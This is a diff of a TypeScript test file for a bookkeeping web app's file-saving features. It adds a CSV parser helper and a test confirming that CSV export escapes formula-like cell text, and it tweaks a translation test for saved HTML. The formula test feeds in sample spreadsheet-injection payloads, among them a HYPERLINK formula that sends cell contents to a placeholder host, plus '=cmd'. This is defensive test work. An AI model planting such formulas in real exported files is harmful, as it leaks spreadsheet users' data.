@@ -4,6 +4,20 @@ import { startApp, pageErrors, type App } from './harness';
 import { tradingBook, json } from './fixtures';
 
 let app: App;
+
+/** One CSV line as a spreadsheet reads it: quoted fields, doubled quotes inside. */
+function readCsvLine(line: string): string[] {
+  const fields: string[] = [];
+  const re = /"((?:[^"]|"")*)"|([^,]*)/y;
+  for (let at = 0; ; ) {
+    re.lastIndex = at;
+    const m = re.exec(line)!;
+    fields.push(m[1] !== undefined ? m[1].replace(/""/g, '"') : m[2]);
+    at = re.lastIndex;
+    if (line[at] !== ',') return fields;
+    at++;
+  }
+}
 beforeAll(async () => { app = await startApp(); });
 afterAll(async () => { await app?.close(); });
 
@@ -45,6 +59,26 @@ describe('saving files', () => {
     expect(csv.split('\r\n').slice(-5)).toEqual([
       '', '"Extra ""x"""', '"Party",,"Amount"', '"typed, 1","k1","123456.00 Dr"', '"Shop 4 MG Road, Pune","-1,500.50",,',
     ]);
+  });
+
+  it('writes text cells that a spreadsheet would run as formulas as plain text, and figures as numbers', async () => {
+    const hostile = ['=1+41', '+91 98200', '-2+3', '@SUM(A1)', '\t=HYPERLINK("http://x.test/?"&A1)', '\r=cmd'];
+    const book = tradingBook({ name: '=HYPERLINK("x")' });
+    hostile.forEach((name, k) => { book.ledgers[`lh${k}`] = { id: `lh${k}`, name, group: 'iexp', open: 100 * (k + 1) }; });
+    book.ledgers.lcap.open -= 2100;
+    const page = await app.open({ storage: { 'vokari.v1': json(book) }, hash: '#masters', today: '2026-05-31' });
+    await page.evaluate(() => {
+      document.getElementById('view')!.insertAdjacentHTML('beforeend',
+        '<table><tr><td>-</td><td>-12</td><td class="num">-1,500.50</td><td class="num">=2+2</td></tr></table>');
+    });
+    const csv: string = await page.evaluate(() => (globalThis as any).LedgoraPage.tablesCSV());
+    const rows = csv.slice(1).split('\r\n').map(readCsvLine);
+    expect(rows[1]).toEqual(["'=HYPERLINK(\"x\")"]);
+    const names = rows.map((r) => r[0]);
+    for (const name of hostile) expect(names).toContain("'" + name.trim());
+    expect(rows.find((r) => r[0] === "'=1+41")).toEqual(["'=1+41", 'Indirect Expenses', '1.00 Dr', '1.00 Dr']);
+    // plain figures and number cells are left as they are: no formula can start them
+    expect(rows[rows.length - 1]).toEqual(['-', '-12', '-1500.50', '=2+2']);
   });
 
   it('says so when the user cancels the download', async () => {
@@ -92,12 +126,13 @@ describe('saving files', () => {
       const out: string[] = [];
       const P = (globalThis as any).LedgoraPage;
       P.setSaver(async (_n: string, t: string) => { out.push(t); });
-      await P.saveFile('bill.html', '<html><body><p>Trial balance</p><p>Band karein</p><script>var s="Band karein";</script></body></html>');
+      await P.saveFile('bill.html', '<html><body><p>Trial balance</p><p>Band karein</p><div data-noi18n><b>Band karein</b> Traders</div><script>var s="Band karein";</script></body></html>');
       await P.saveFile('backup.json', '{"x":"Band karein"}');
       return out;
     });
     expect(saved[0]).toContain('<p>Close</p>');
     expect(saved[0]).toContain('var s="Band karein";');
+    expect(saved[0]).toContain('<div data-noi18n=""><b>Band karein</b> Traders</div>');
     expect(saved[1]).toBe('{"x":"Band karein"}');
   });
 
